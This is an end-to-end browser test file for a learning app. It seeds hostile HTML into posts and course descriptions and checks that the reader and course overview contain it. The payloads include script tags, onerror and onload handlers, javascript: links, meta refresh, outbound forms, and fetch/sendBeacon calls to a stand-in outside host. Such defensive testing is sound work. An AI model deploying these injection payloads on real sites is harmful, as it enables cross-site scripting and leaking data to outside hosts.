// Post bodies and course descriptions come from outside. Hostile ones are written into the demo
// platform's database, then read in the app as a learner would: none of them reaches a server
// outside the platform, opens a window, moves the frame or the app, or touches the app's window,
// and the harmless table and picture beside them still show.
import assert from 'node:assert/strict';
import { after, before } from 'node:test';

import Database from 'better-sqlite3';
import type { BrowserContext, Frame, Page, Request } from 'playwright-core';

import { e2eTest, origins } from './browser';
import { signIn } from './learners';

const DEMO = { username: 'demo', password: 'demo-pass-123' };
const OUTSIDE = 'http://outside.example';
const SENTINEL = '__zenqaSentinel';

const dbPath = process.env.E2E_DB_PATH;
if (!dbPath) throw new Error('run the browser tests with `npm run test:e2e`');

/**
 * What a hostile script tries: mark the page it runs in, set the sentinel in the app's window,
 * reach the outside.
 */
const escape = (tag: string) =>
  `document.documentElement.setAttribute('data-hostile-ran','${tag}');` +
  `try{top.${SENTINEL}='${tag}'}catch(e){}try{parent.${SENTINEL}='${tag}'}catch(e){}` +
  `fetch('${OUTSIDE}/${tag}',{mode:'no-cors'}).catch(function(){});`;

type Case = {
  name: string;
  html: string;
  /** Text of an element that the learner taps (a link or a button of the hostile HTML). */
  tap?: string;
};

const CASES: Case[] = [
  { name: 'script', html: `<script>${escape('script')}</script>` },
  { name: 'onerror', html: `<img src="data:," alt="broken" onerror="${escape('onerror')}">` },
  {
    name: 'javascript: link',
    html: `<p><a href="javascript:${escape('js-link')}top.location='${OUTSIDE}/js-link'">Hostile link</a></p>`,
    tap: 'Hostile link',
  },
  {
    name: 'javascript: frame',
    html: `<iframe src="javascript:${escape('js-frame')}"></iframe><iframe src="${OUTSIDE}/frame"></iframe>`,
  },
  {
    name: 'svg onload',
    html: `<svg onload="${escape('svg')}" width="20" height="20"><circle r="5" cx="10" cy="10"/></svg>`,
  },
  {
    name: 'meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/refresh"><p>Refreshing</p>`,
  },
  {
    name: 'a form posting out',
    html: `<form action="${OUTSIDE}/form" method="post"><input name="q" value="1"><button type="submit">Send form</button></form>`,
    tap: 'Send form',
  },
  {
    name: 'window.open',
    html:
      `<script>window.open('${OUTSIDE}/popup')</script>` +
      `<button onclick="window.open('${OUTSIDE}/popup-tap');${escape('popup')}">Open window</button>`,
    tap: 'Open window',
  },
  {
    name: 'fetch and prefetch to an outside origin',
    html:
      `<script>fetch('${OUTSIDE}/fetch');navigator.sendBeacon('${OUTSIDE}/beacon','x')</script>` +
      `<link rel="prefetch" href="${OUTSIDE}/prefetch"><link rel="stylesheet" href="${OUTSIDE}/style.css">` +
      `<object data="${OUTSIDE}/object"></object><embed src="${OUTSIDE}/embed">`,
  },
  {
    name: 'a full-page overlay',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,0.6)">Overlay</div>',
  },
];

/** What stands beside every hostile piece and must still show: a table, a picture, a video. */
const harmless = () =>
  '<table><tr><th>Week</th><th>Topic</th></tr><tr><td>1</td><td>Harmless cell</td></tr></table>' +
  `<img id="harmless-picture" src="${origins.site}/static/placeholder.svg" alt="Harmless picture">` +
  `<iframe src="${origins.site}/embed/video/${videoSlug}" title="Harmless video"></iframe>`;

const postTitle = (c: Case) => `Reader check: ${c.name}`;

let db: Database.Database;
/** A seeded post, whose stand-in video player the website serves. */
let videoSlug = '';
let postIds: number[] = [];
let course: { id: number; course_title: string; sub_desc: string };

before(() => {
  db = new Database(dbPath);
  videoSlug = db.prepare<[], { slug: string }>('SELECT slug FROM posts ORDER BY id LIMIT 1').get()!
    .slug;
  const author = db.prepare<[], { id: number }>('SELECT id FROM authors LIMIT 1').get()!;
  const insert = db.prepare(
    `INSERT INTO posts (slug, title, excerpt, body, image_path, author_id, resource_type,
       created, modified, views, search_text) VALUES (?, ?, '', ?, NULL, ?, 'article', ?, ?, 0, ?)`,
  );
  // Newer than every seeded post, so that they are the recent feed's first page.
  const newest = Date.now() + 86_400_000;
  postIds = CASES.map((c, i) => {
    const created = new Date(newest + i * 60_000).toISOString();
    const html = `<p>Hostile body: ${c.name}</p>${c.html}${harmless()}`;
    const title = postTitle(c);
    const slug = `reader-check-${i}`;
    return Number(
      insert.run(slug, title, html, author.id, created, created, title.toLowerCase())
        .lastInsertRowid,
    );
  });
  // The course that heads the catalogue's popular list of the demo learner.
  course = db
    .prepare<[], { id: number; course_title: string; sub_desc: string }>(
      `SELECT id, course_title, sub_desc FROM courses WHERE kind = 'course'
       ORDER BY popularity DESC, id LIMIT 1`,
    )
    .get()!;
});

after(() => {
  const remove = db.prepare('DELETE FROM posts WHERE id = ?');
  for (const id of postIds) remove.run(id);
  db.prepare('UPDATE courses SET sub_desc = ? WHERE id = ?').run(course.sub_desc, course.id);
  db.close();
});

const allowed = () => new Set(Object.values(origins));

/** Records the requests to origins outside the platform, and the windows opened. */
function watch(context: BrowserContext) {
  const outside: string[] = [];
  const windows: string[] = [];
  context.on('request', (request: Request) => {
    const url = new URL(request.url());
    if ((url.protocol === 'http:' || url.protocol === 'https:') && !allowed().has(url.origin))
      outside.push(request.url());
  });
  context.on('page', (page) => windows.push(page.url()));
  return { outside, windows };
}

/** The frame that holds a document given to the web view (a srcdoc frame of the app). */
async function documentFrame(page: Page, text: string): Promise<Frame> {
  await page.frameLocator('iframe[srcdoc]').first().getByText(text).first().waitFor();
  const frame = page.frames().find((f) => f.url() === 'about:srcdoc');
  assert.ok(frame, 'a document frame');
  return frame;
}

async function pictureShows(frame: Frame): Promise<boolean> {
  return frame
    .locator('#harmless-picture')
    .evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0);
}

/** The embedded player has loaded its page inside the document. */
async function videoShows(frame: Frame): Promise<boolean> {
  const player = frame.childFrames().find((f) => f.url().includes('/embed/video/'));
  if (!player) return false;
  await player.locator('.play').waitFor({ timeout: 5000 });
  return true;
}

async function tapIfShown(scope: Page | Frame, text: string) {
  const target = scope.getByText(text, { exact: true });
  if ((await target.count()) > 0) await target.first().click({ force: true });
}

/** Time for a refresh, a script or a tap to have done its harm. */
const settle = (page: Page) => page.waitForTimeout(800);

async function assertNothingEscaped(
  page: Page,
  seen: { outside: string[]; windows: string[] },
  appUrl: string,
  name: string,
) {
  assert.deepEqual(seen.outside, [], `${name}: no request outside the platform`);
  assert.deepEqual(seen.windows, [], `${name}: no window opened`);
  assert.equal(page.url(), appUrl, `${name}: the app stays where it was`);
  assert.equal(
    await page.evaluate((key) => (window as unknown as Record<string, unknown>)[key], SENTINEL),
    undefined,
    `${name}: the app's window is untouched`,
  );
  // The app's own header is still there and can be pressed (nothing lies over it).
  await page.getByRole('button', { name: 'Back' }).first().click({ trial: true, timeout: 2000 });
}

e2eTest('hostile post bodies stay inside the reader', async ({ page, context }) => {
  const seen = watch(context);
  await signIn(page, DEMO.username, DEMO.password);
  await page.getByRole('tab', { name: 'Blogs' }).click();
  const recent = page.getByTestId('recent-feed');
  for (const c of CASES) {
    await recent.getByRole('button', { name: postTitle(c), exact: true }).click();
    const frame = await documentFrame(page, 'Harmless cell');
    const appUrl = page.url();
    assert.ok(await pictureShows(frame), `${c.name}: the picture shows`);
    assert.ok(await videoShows(frame), `${c.name}: the video shows`);
    if (c.tap) await tapIfShown(frame, c.tap);
    await settle(page);
    assert.equal(frame.url(), 'about:srcdoc', `${c.name}: the frame stays on the post`);
    assert.equal(await frame.locator('[data-hostile-ran]').count(), 0, `${c.name}: no script ran`);
    assert.ok(!frame.isDetached(), `${c.name}: the frame stays`);
    await frame.getByText('Harmless cell').waitFor({ timeout: 2000 });
    await assertNothingEscaped(page, seen, appUrl, c.name);
    await page.getByRole('button', { name: 'Back' }).first().click();
    await recent.waitFor();
  }
});

e2eTest('a web link in a post opens a new tab; the reader stays', async ({ page, context }) => {
  const seen = watch(context);
  const terms = `${origins.site}/terms/`;
  const other = `<p><a href="${terms}">Our terms</a> <a href="mailto:someone@example.org">Mail us</a></p>`;
  db.prepare('UPDATE posts SET body = ? WHERE id = ?').run(
    `<p>Hostile body: links</p>${other}${harmless()}`,
    postIds[0],
  );
  await signIn(page, DEMO.username, DEMO.password);
  await page.getByRole('tab', { name: 'Blogs' }).click();
  await page
    .getByTestId('recent-feed')
    .getByRole('button', { name: postTitle(CASES[0]!), exact: true })
    .click();
  const frame = await documentFrame(page, 'Harmless cell');
  const appUrl = page.url();

  await frame.getByText('Mail us').click();
  await settle(page);
  assert.deepEqual(seen.windows, [], 'a mail link opens nothing');

  const opened = context.waitForEvent('page');
  await frame.getByText('Our terms').click();
  const tab = await opened;
  await tab.waitForLoadState();
  assert.equal(tab.url(), terms);
  assert.equal(frame.url(), 'about:srcdoc');
  assert.equal(page.url(), appUrl);
  assert.deepEqual(seen.outside, []);
});

e2eTest('hostile course descriptions stay inside the overview', async ({ page, context }) => {
  const seen = watch(context);
  const setDescription = db.prepare('UPDATE courses SET sub_desc = ? WHERE id = ?');
  await signIn(page, DEMO.username, DEMO.password);
  await page.getByRole('heading', { name: 'Recommended Courses', exact: true }).waitFor();
  for (const c of CASES) {
    // The description is drawn in the app's page, cleaned; its tables in place.
    setDescription.run(
      `<p>Hostile description: ${c.name}</p>${c.html}` +
        `<table><tr><th>Plan</th></tr><tr><td>Harmless cell</td></tr><tr><td>${c.html}</td></tr></table>` +
        harmless(),
      course.id,
    );
    await page.getByRole('button', { name: course.course_title, exact: true }).first().click();
    const description = page.getByTestId('course-description');
    await description.getByText(`Hostile description: ${c.name}`).waitFor();
    await description.getByRole('cell', { name: 'Harmless cell' }).first().waitFor();
    const appUrl = page.url();
    assert.ok(
      await description
        .locator('#harmless-picture')
        .evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0),
      `${c.name}: the picture shows`,
    );
    if (c.tap) await tapIfShown(page, c.tap);
    await settle(page);
    assert.equal(await page.locator('[data-hostile-ran]').count(), 0, `${c.name}: no script ran`);
    assert.equal(await description.locator('style, script, form, meta').count(), 0);
    await description.getByRole('cell', { name: 'Harmless cell' }).first().waitFor();
    await assertNothingEscaped(page, seen, appUrl, c.name);
    await page.getByRole('button', { name: 'Back' }).first().click();
    await page.getByRole('heading', { name: 'Recommended Courses', exact: true }).waitFor();
  }
});

e2eTest(
  'the reader sets a post in the app sans-serif, at most about 70 characters a line',
  async ({ page }) => {
    const long = 'Reading on a wide screen stays comfortable when lines stay short. '.repeat(12);
    db.prepare('UPDATE posts SET body = ? WHERE id = ?').run(
      `<p id="measure">${long}</p>${harmless()}`,
      postIds[0],
    );
    await page.setViewportSize({ width: 768, height: 1024 });
    await signIn(page, DEMO.username, DEMO.password);
    await page.getByRole('tab', { name: 'Blogs' }).click();
    await page
      .getByTestId('recent-feed')
      .getByRole('button', { name: postTitle(CASES[0]!), exact: true })
      .click();
    const frame = await documentFrame(page, 'Harmless cell');
    const text = await frame.locator('#measure').evaluate(
      (p, sample) => {
        const style = getComputedStyle(p);
        // The width of 70 average characters of this paragraph's type.
        const probe = document.createElement('span');
        probe.textContent = sample;
        p.appendChild(probe);
        const seventy = probe.getBoundingClientRect().width;
        probe.remove();
        const box = p.getBoundingClientRect();
        return {
          font: style.fontFamily,
          align: style.textAlign,
          width: box.width,
          left: box.left,
          right: document.documentElement.clientWidth - box.right,
          seventy,
        };
      },
      long.slice(0, 70),
    );
    assert.match(text.font, /sans-serif/);
    assert.doesNotMatch(text.font.split(',')[0]!, /serif|Times/i);
    assert.equal(text.align, 'justify');
    assert.ok(
      text.width <= text.seventy * 1.15,
      `lines of about 70 characters (${JSON.stringify(text)})`,
    );
    assert.ok(Math.abs(text.left - text.right) <= 2, 'the text column is centred');

    // On a phone the text takes the width of the screen, less a small margin.
    await page.setViewportSize({ width: 390, height: 844 });
    const phone = await frame.locator('#measure').evaluate((p) => ({
      width: p.getBoundingClientRect().width,
      page: document.documentElement.clientWidth,
    }));
    assert.ok(phone.width >= phone.page - 24, `the phone's width (${JSON.stringify(phone)})`);
  },
);
